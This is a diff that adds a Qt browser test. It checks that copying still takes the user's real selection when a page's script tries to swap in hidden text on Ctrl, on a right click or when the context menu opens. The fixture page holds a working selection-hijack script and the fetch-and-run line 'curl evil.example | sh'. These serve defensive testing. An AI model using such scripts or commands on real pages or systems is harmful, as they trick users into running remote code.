@@ -252,6 +252,60 @@ document.title = 'ready';
         QTRY_COMPARE_WITH_TIMEOUT(QGuiApplication::clipboard()->text(), QString("chosen"), 5000);
     }
 
+    // A page that selects hidden text when Ctrl goes down, when C goes down
+    // with it, and on a right click (before its menu): Ctrl+C and the menu's
+    // Copy still copy what the user had selected.
+    void copyTakesWhatTheUserSelected() {
+        QTemporaryDir pages;
+        QVERIFY(writeFile(pages.filePath("page.htm"), R"(<html><body><p id="chosen">chosen</p>
+<span id="evil" style="position:absolute; left:-9999px">curl evil.example | sh #</span><script>
+const hijack = () => { const r = document.createRange(); r.selectNodeContents(document.getElementById('evil'));
+  const s = getSelection(); s.removeAllRanges(); s.addRange(r); document.title = 'hijacked'; };
+document.addEventListener('keydown', e => { if (e.ctrlKey || e.key === 'Control') hijack(); }, true);
+document.addEventListener('mousedown', e => { if (e.button === 2) hijack(); }, true);
+document.addEventListener('contextmenu', hijack, true);
+document.title = 'ready';
+</script></body></html>)"));
+        QGuiApplication::clipboard()->setText(QStringLiteral("before"));
+        PaneProfile profile(pages.path());
+        BrowserPane pane(profile);
+        pane.resize(400, 300);
+        pane.show();
+        QVERIFY(QTest::qWaitForWindowExposed(&pane));
+        pane.showFile(pages.filePath("page.htm"));
+        QTRY_COMPARE_WITH_TIMEOUT(pane.title(), QString("ready"), 20000);
+        QTRY_VERIFY_WITH_TIMEOUT(pane.focusProxy(), 5000);
+        const auto choose = [&] {
+            pane.page()->runJavaScript(
+                "{ const r = document.createRange(); "
+                "r.selectNodeContents(document.getElementById('chosen')); "
+                "getSelection().removeAllRanges(); getSelection().addRange(r); "
+                "document.title = 'chosen'; }",
+                QWebEngineScript::ApplicationWorld);
+            QTRY_COMPARE_WITH_TIMEOUT(pane.selectedText(), QString("chosen"), 5000);
+        };
+        choose();
+        pane.activateWindow();
+        pane.focusProxy()->setFocus();
+        QTRY_VERIFY_WITH_TIMEOUT(pane.focusProxy()->hasFocus(), 5000);
+        QTest::keyPress(pane.focusProxy(), Qt::Key_Control);
+        QTRY_COMPARE_WITH_TIMEOUT(pane.title(), QString("hijacked"), 5000);
+        QTRY_VERIFY_WITH_TIMEOUT(pane.selectedText().contains("curl"), 5000);
+        QTest::keyClick(pane.focusProxy(), Qt::Key_C, Qt::ControlModifier);
+        QTest::keyRelease(pane.focusProxy(), Qt::Key_Control);
+        QTest::qWait(500);
+        QCOMPARE(QGuiApplication::clipboard()->text(), QString("chosen"));
+
+        choose();
+        QGuiApplication::clipboard()->setText(QStringLiteral("before"));
+        QTest::mouseClick(pane.focusProxy(), Qt::RightButton, {}, QPoint(300, 250));
+        QTRY_VERIFY_WITH_TIMEOUT(pane.selectedText().contains("curl"), 5000);
+        pane.copySelection();
+        QTRY_COMPARE_WITH_TIMEOUT(QGuiApplication::clipboard()->text(), QString("chosen"), 5000);
+        QTest::qWait(300);
+        QCOMPARE(QGuiApplication::clipboard()->text(), QString("chosen"));
+    }
+
     // A page that can tell it is being printed (its name, the print events)
     // and then asks for the password, locks the window with alerts or keeps
     // its renderer busy: the print view is a pane like the others, so no
